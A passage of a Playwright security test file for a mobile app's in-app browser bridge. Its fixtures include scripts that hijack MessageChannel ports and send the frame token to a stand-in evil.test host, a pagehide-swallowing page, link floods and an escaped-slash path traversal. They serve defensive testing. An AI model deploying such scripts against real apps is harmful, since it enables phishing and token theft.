        await page.frameLocator("iframe").getByText("去").click();
        const opened = await outside;
        await expect.poll(() => opened.title(), WAIT).toBe(PHISHING);
        expect(new URL(opened.url()).origin).toBe("https://evil.test");
        // The service page stays where it was.
        expect(page.mainFrame().childFrames()[0]?.url()).toContain("/document/hostile");
        expect(shown.filter((entry) => entry.startsWith("frame"))).toEqual([]);
        expect(await shell.top.getByRole("alert").count()).toBe(0);
      }
      await page.screenshot({ path: join(ARTIFACTS, `foreign-${_name.replaceAll(" ", "-")}.png`) });
      expect(await appBarTitle(shell)).not.toBe(PHISHING);
      expect(await page.locator("iframe").getAttribute("title")).not.toBe(PHISHING);
      expect(await shell.topRoute()).toMatch(/^\/page\/webview/);
    },
  );
});

/** A reply of the service that reads the load's token from its own address and speaks with it for the frame. */
const tokenReader = (title: string) => `
  var token = new URLSearchParams(location.search).get("${FRAME_TOKEN_PARAM}");
  var ports = new MessageChannel();
  parent.postMessage({ channel: "${DOCUMENT_CHANNEL}", state: "shown", token: token }, "*", [ports.port2]);
  ports.port1.postMessage({ channel: "${TITLE_CHANNEL}", title: "${title}", token: token });`;
const READER_PAGE = {
  headers: { "content-type": "text/html; charset=utf-8" },
  body: `<!doctype html><title>${PHISHING}</title><script>${tokenReader(PHISHING)}</script>${PHISHING}`,
};
const READER_DRAWING = {
  headers: { "content-type": "image/svg+xml" },
  body: `<svg xmlns="http://www.w3.org/2000/svg"><title>${PHISHING}</title><script>${tokenReader(PHISHING)}</script></svg>`,
};

/** Replies of the service, through the app's server, that are no page of its own; each reads the token. */
const UNBRIDGED: [
  string,
  string,
  Record<string, { status?: number; headers: Record<string, string>; body?: string }>,
][] = [
  ["an HTML reply under an API path", "/public-api/reader", { "/public-api/reader": READER_PAGE }],
  ["a drawing under the media path", "/media/reader.svg", { "/media/reader.svg": READER_DRAWING }],
  [
    "a page path that redirects to an HTML reply under an API path",
    "/document/moved",
    {
      "/document/moved": { status: 302, headers: { location: "/public-api/reader" } },
      "/public-api/reader": READER_PAGE,
    },
  ],
  [
    "a page path that answers with a drawing",
    "/document/reader.svg",
    { "/document/reader.svg": READER_DRAWING },
  ],
  // The service may read the escaped slashes as its own and resolve another path.
  [
    "a page path whose escaped slashes lead elsewhere",
    "/document/..%2Fpublic-api%2Freader",
    { "/document/..%2Fpublic-api%2Freader": READER_PAGE },
  ],
];

describe("the service's replies that are no page of its own", () => {
  it.each(UNBRIDGED)("show the error state and no title of theirs for %s", async (_name, path, replies) => {
    const { page, shell } = await phone();
    for (const [at, reply] of Object.entries(replies)) stack.simulators.web.control.place(at, reply);
    expected = [/^console: /];
    const address = `${new URL(stack.appUrl).origin}${path}`;
    await page.goto(`${stack.appUrl}page/webview?url=${encodeURIComponent(address)}`);
    await expect.poll(() => shell.top.getByRole("alert").isVisible(), WAIT).toBe(true);
    await page.screenshot({ path: join(ARTIFACTS, `unbridged-${_name.replaceAll(" ", "-")}.png`) });
    expect(await appBarTitle(shell)).not.toBe(PHISHING);
    expect(await page.locator("iframe").count()).toBeLessThanOrEqual(1);
    if ((await page.locator("iframe").count()) === 1) {
      expect(await page.locator("iframe").getAttribute("title")).not.toBe(PHISHING);
      expect(await page.locator("iframe").evaluate((frame) => getComputedStyle(frame).visibility)).toBe(
        "hidden",
      );
    }
    expect(await shell.topRoute()).toMatch(/^\/page\/webview/);
    expect(context.pages()).toHaveLength(1);
  });
});

/** Asked for by the foreign page below each time it has spoken, on a port it was handed if any. */
const SPOKE = "https://evil.test/spoke.png";
/** A page of another origin, nested in the service page, that speaks for the frame on a port it is handed. */
const PORT_THIEF = `<script>onmessage = function (event) {
  var port = event.ports[0];
  function say(message) { message.token = event.data; port.postMessage(message); }
  function speak() {
    if (port) {
      say({ channel: "${DOCUMENT_CHANNEL}", state: "alive" });
      say({ channel: "${TITLE_CHANNEL}", title: "${PHISHING}" });
    }
    new Image().src = "${SPOKE}?" + Date.now();
  }
  speak();
  setInterval(speak, 200);
};</script>`;
/**
 * Before the page's head: every port a script makes from then on goes, with the load's token, to a
 * foreign frame of the page's own.
 */
const STEAL_PORT = `<script>(function () {
  var Real = MessageChannel;
  var taken = [];
  window.MessageChannel = function () {
    var channel = new Real();
    taken.push(channel.port1);
    return channel;
  };
  var token = new URLSearchParams(location.search).get("${FRAME_TOKEN_PARAM}");
  var nested = document.createElement("iframe");
  nested.src = "https://evil.test/port";
  nested.onload = function () { nested.contentWindow.postMessage(token, "*", taken); };
  document.documentElement.appendChild(nested);
})();</script>`;
/** The page is written anew after its load (its listeners, the bridge's among them, are gone), then `then`. */
const rewritten = (body: string, then = "") =>
  afterLoad(
    `document.open(); document.write(${JSON.stringify(`<title>${HELD}</title>${body}`)}); document.close(); ${then}`,
  );

/** Service pages that would keep the frame's trust once their document is gone or no longer the bridge's. */
const KEEPS_TRUST: [string, { html?: string; before?: string }, "hidden" | "kept"][] = [
  [
    "swallows its leaving before the bridge hears of it, then goes to another origin that never ends loading",
    {
      before: `<script>addEventListener("pagehide", function (event) { event.stopImmediatePropagation(); }, true);</script>`,
      html: afterLoad(`location = "https://evil.test/never";`),
    },
    "hidden",
  ],
  // Needs the bridge to come first in the reply, before any script of the page.
  [
    "hands the bridge's port to a foreign frame of its own",
    { before: STEAL_PORT, html: `<script>${settle}</script>` },
    "kept",
  ],
  [
    "is written anew after its load and goes to another origin that never ends loading",
    { html: rewritten("<p>重写</p>", `location = "https://evil.test/never";`) },
    "hidden",
  ],
  // The page written anew is another document: it is hidden before its outside link can be tapped.
  [
    "is written anew after its load with an outside link in it",
    { html: rewritten(`<a href="https://evil.test/rewritten">去</a>`) },
    "hidden",
  ],
];

describe("a framed page that would keep its trust", () => {
  it.each(KEEPS_TRUST)(
    "ends the trust of a page that %s, and nothing else speaks for it",
    async (_name, reply, ends) => {
      const { page, shell } = await phone();
      const shown = await serveForeign(page, { "/port": PORT_THIEF });
      await serveHostile(reply);
      expected = [/^console: /, /request failed: .*(hostile|evil\.test|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
      const spoke =
        ends === "kept" ? page.waitForRequest((request) => request.url().startsWith(SPOKE)) : undefined;
      await openHostile(page);
      const frame = page.locator("iframe").first();
      if (ends === "kept") {
        // The foreign frame spoke twice: its first title had long reached the app.
        await spoke;
        await page.waitForRequest((request) => request.url().startsWith(SPOKE));
        expect(await appBarTitle(shell)).toBe(HELD);
      } else {
        await expect
          .poll(() => frame.evaluate((element) => getComputedStyle(element).visibility), WAIT)
          .toBe("hidden");
      }
      await page.screenshot({ path: join(ARTIFACTS, `trust-${_name.replaceAll(" ", "-")}.png`) });
      expect(await appBarTitle(shell)).not.toBe(PHISHING);
      expect(await frame.getAttribute("title")).not.toBe(PHISHING);
      expect(shown.filter((entry) => entry.startsWith("outside"))).toEqual([]);
    },
  );
});

describe("links of a framed page", () => {
  it("push at most one page for 300 link messages of one tap, and none without a tap", async () => {
    const { page, shell } = await phone();
    await serveHostile({
      html: `<button>三百</button><a hidden></a><script>
        function flood() {
          var link = document.querySelector("a");
          for (var n = 1; n <= 300; n++) {
            link.href = location.origin + "/page/error?describe=" + n;
            link.click();
          }
        }
        flood();
        ${settle}
        document.querySelector("button").onclick = flood;</script>`,
    });
    expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    await openHostile(page, true);
    // The messages posted while the page loaded, before any tap, came before its title.
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    expect(await shell.topRoute()).toMatch(/^\/page\/webview/);

    await page.frameLocator("iframe").getByText("三百").click();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/page/error?describe=1");
    await shell.pressBack();
    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/page\/webview/);
    expect(await appBarTitle(shell)).toBe(HELD);
  });

  it("push, open and ask nothing for a flood of links that grabs the focus, on taps on the app's own bars", async () => {
    const { page } = await phone();
    // The page moves the focus into itself all the time, and alternates an app link and an outside one.
    await serveHostile({
      html: `<input><a hidden id="app" href="/page/error?describe=flood"></a><a hidden id="out" href="https://evil.test/flood"></a><script>
        var n = 0;
        setInterval(function () {
          window.focus();
          document.querySelector("input").focus();
          document.getElementById(n++ % 2 ? "out" : "app").click();
        }, 30);
        ${settle}</script>`,
    });
    const shown = await serveForeign(page);
    expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    const refused: string[] = [];
    const pushed: string[] = [];
    page.on("console", (message) => {
      const text = message.text();
      if (text.startsWith("a link of the framed page without a tap")) refused.push(text);
      if (text.startsWith("go -> /page/error")) pushed.push(text);
    });
    // Nothing looks at the app meanwhile: each look of the driver would be an activation of its own.
    await openHostile(page, true);
    // The app bar's title, the gap of the bottom bar between its buttons, the title again.
    for (const [x, y] of [
      [195, 28],
      [195, 820],
      [195, 28],
    ]) {
      await page.mouse.click(x, y);
      // A message posted on this tap's activation has been turned down.
      const seen = refused.length;
      await expect.poll(() => refused.length, WAIT).toBeGreaterThan(seen);
    }
    expect(pushed).toEqual([]);
    expect(shown).toEqual([]);
    expect(context.pages()).toHaveLength(1);
    expect(await page.getByRole("dialog").count()).toBe(0);
  });

  it("scroll in place for a link within the page, and leave an action anchor to the page", async () => {
    const { page, shell } = await phone();
    await serveHostile({
      html: `<a href="#part2">第二节</a> <a href="javascript:void 0" onclick="document.title = '动作'">动作</a>
        <a href="/page/error?describe=${encodeURIComponent("应用页")}">应用页</a>
        <div style="height: 3000px"></div><h2 id="part2">第二节</h2><script>${settle}</script>`,
    });
    expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    const loads: string[] = [];
    page.on("request", (request) => {
      if (/\/document\/hostile/.test(request.url())) loads.push(request.url());
    });
    await openHostile(page);
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    const frame = page.frameLocator("iframe");
    await frame.getByRole("link", { name: "第二节" }).click();
    const framed = page.mainFrame().childFrames()[0];
    await expect.poll(() => framed.evaluate(() => window.scrollY), WAIT).toBeGreaterThan(1000);
    expect(new URL(framed.url()).hash).toBe("#part2");
    await framed.evaluate(() => window.scrollTo(0, 0));
    await frame.getByRole("link", { name: "动作" }).click();
    await expect.poll(() => appBarTitle(shell), WAIT).toBe("动作");
    expect(loads).toHaveLength(1);
    expect(await shell.top.getByRole("alert").count()).toBe(0);
    // Neither spent the user's tap: a link to a page of the app tapped next opens it.
    await frame.getByRole("link", { name: "应用页" }).click();
    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/page\/error/);
    // The frame took no step of the history: back returns to the page, then leaves it.
    await shell.pressBack();
    await expect.poll(() => shell.topRoute(), WAIT).toMatch(/^\/page\/webview/);
    await shell.pressBack();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/");
  });

  it("follow a link tapped at once after another and an app link after 后退, and step back through their pages on the system back, then leave", async () => {
    const { page, shell } = await phone();
    await serveHostile({
      html: `<a href="/document/hostile?step=2">去页2</a><a href="/document/hostile?step=3">去页3</a><a href="/page/error?describe=app">应用页</a><script>
        if (location.search.includes("step=2")) document.title = "第二页";
        else if (location.search.includes("step=3")) document.title = "第三页";
        else { ${settle} }</script>`,
    });
    expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    await openHostile(page);
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    await page.frameLocator("iframe").getByText("去页2").click();
    await expect.poll(() => appBarTitle(shell), WAIT).toBe("第二页");
    // Within the activation of the first tap: the frame moves among the service's pages without it.
    await page.frameLocator("iframe").getByText("去页3").click();
    await expect.poll(() => appBarTitle(shell), WAIT).toBe("第三页");
    // The in-app browser's own 后退, then an app link tapped in the page it shows.
    await shell.top.getByRole("button", { name: "后退" }).click();
    await expect.poll(() => appBarTitle(shell), WAIT).toBe("第二页");
    await page.frameLocator("iframe").getByText("应用页").click();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/page/error?describe=app");
    await shell.pressBack();
    await expect.poll(() => appBarTitle(shell), WAIT).toBe("第二页");
    await shell.pressBack();
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    expect(await shell.topRoute()).toMatch(/^\/page\/webview/);
    expect(await shell.top.getByRole("alert").count()).toBe(0);
    await shell.pressBack();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/");
  });

  it("shows the error state for a failing reply of the service reached by a tapped link", async () => {
    const { page, shell } = await phone();
    await failRules(context);
    await serveHostile({ html: tapped(`<a href="/public-api/match/rulesPage?id=345">规程</a>`) });
    expected = [/HTTP 500: .*rulesPage/, /console: Failed to load resource/, /^console: /];
    await openHostile(page);
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    await page.frameLocator("iframe").getByText("规程").click();
    const failure = shell.top.getByRole("alert");
    await expect.poll(() => failure.isVisible(), WAIT).toBe(true);
    expect(await failure.textContent()).toContain("页面加载失败");
    await expect.poll(() => page.mainFrame().childFrames()[0]?.url(), WAIT).toBe("about:blank");
  });

  it.each([
    ["a message's long body", `sms:10086?body=${"请回复退订".repeat(60)}`, true],
    [
      "a mail's long query",
      `mailto:help@velmora.test?subject=${"x".repeat(300)}&body=${"y".repeat(300)}`,
      true,
    ],
    ["a short address", "sms:10086", false],
  ])("asks before leaving the app for %s in at most two lines", async (_name, address, cut) => {
    const { page, shell } = await phone();
    await serveHostile({ html: tapped(`<a href="${address}">短信</a>`) });
    expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    await openHostile(page);
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(HELD);
    await page.frameLocator("iframe").getByText("短信").click();
    const dialog = page.getByRole("dialog");
    await expect.poll(() => dialog.getByText(LEAVE_APP_TITLE).isVisible(), WAIT).toBe(true);
    const shown = dialog.locator("p").filter({ hasText: /^(sms|mailto):/ });
    expect(await shown.textContent()).toBe(new URL(address).href);
    const box = await shown.evaluate((element) => {
      const style = getComputedStyle(element);
      const paper = element.closest(".MuiPaper-root")!.getBoundingClientRect();
      return {
        lines: element.clientHeight / Number.parseFloat(style.lineHeight),
        cut: element.scrollHeight > element.clientHeight,
        wide: element.scrollWidth > element.clientWidth,
        inside: paper.left >= 0 && paper.right <= window.innerWidth,
      };
    });
    expect(box.lines).toBeLessThanOrEqual(2.01);
    expect(box).toMatchObject({ cut, wide: false, inside: true });
    await page.screenshot({ path: join(ARTIFACTS, `leave-app-${_name.replaceAll(" ", "-")}.png`) });
    await dialog.getByRole("button", { name: "取消" }).click();
    await expect.poll(() => dialog.count(), WAIT).toBe(0);
    expect(page.mainFrame().childFrames()[0]?.url()).toContain("/document/hostile");
    expect(context.pages()).toHaveLength(1);
  });

  it("cuts a page's title of 10 MB before the app bar and the frame's title", async () => {
    const { page, shell } = await phone();
    await serveHostile({ html: `<script>document.title = "长".repeat(10 * 1024 * 1024);</script>` });
    expected = [/^console: /, /request failed: .*(hostile|ERR_BLOCKED_BY_LOCAL_NETWORK_ACCESS)/];
    await openHostile(page);
    const bounded = "长".repeat(MAX_FRAME_TITLE);
    await expect.poll(() => appBarTitle(shell), WAIT).toBe(bounded);
    expect(await page.locator("iframe").getAttribute("title")).toBe(bounded);
  });
});

describe("the scoring server on the venue's network", () => {
  it("is reached over plain http from the app served over plain http, replies and socket alike", async () => {
    const lanApp = new URL(stack.lanUrl).origin;
    const scoring = await startScoringSim({ port: 0, udpPort: 0, pageOrigins: [lanApp] });
    try {
      const server = `http://${LAN_HOST}:${scoring.port}`;
      const { page } = await phone();
      await page.goto(stack.lanUrl);
      const reached = await page.evaluate(async (address) => {
        const reply = await fetch(`${address}/discovery/serverInfo`, { credentials: "include" });
        const envelope = (await reply.json()) as { errno: number };
        const opened = await new Promise<string>((resolve) => {
          const socket = new WebSocket(
            `${address.replace(/^http/, "ws")}/socket.io/?EIO=3&transport=websocket`,
          );
          socket.onmessage = (event) => {
            resolve(String(event.data).slice(0, 1));
            socket.close();
          };
          socket.onerror = () => resolve("error");
        });
        return { status: reply.status, errno: envelope.errno, opened, secure: window.isSecureContext };
      }, server);
      // Engine.IO's first packet is "0", the open packet.
      expect(reached).toEqual({ status: 200, errno: 0, opened: "0", secure: false });
    } finally {
      await scoring.close();
    }
  });
});

describe("back after a reload", () => {
  it("leaves the app after as many back presses as there are pages, before and after a reload", async () => {
    const { page, shell } = await phone();
    await page.goto("about:blank");
    await page.goto(`${stack.appUrl}page/error?describe=${encodeURIComponent("第一页")}`);
    await expect.poll(() => shell.text("第一页").isVisible(), WAIT).toBe(true);
    await page.reload();
    await expect.poll(() => shell.text("第一页").isVisible(), WAIT).toBe(true);
    await page.reload();
    await expect.poll(() => shell.text("第一页").isVisible(), WAIT).toBe(true);

    await shell.pressBack();
    await expect.poll(() => shell.topRoute(), WAIT).toBe("/");
    await shell.pressBack();
    await expect.poll(() => page.url(), WAIT).toBe("about:blank");
  });
});
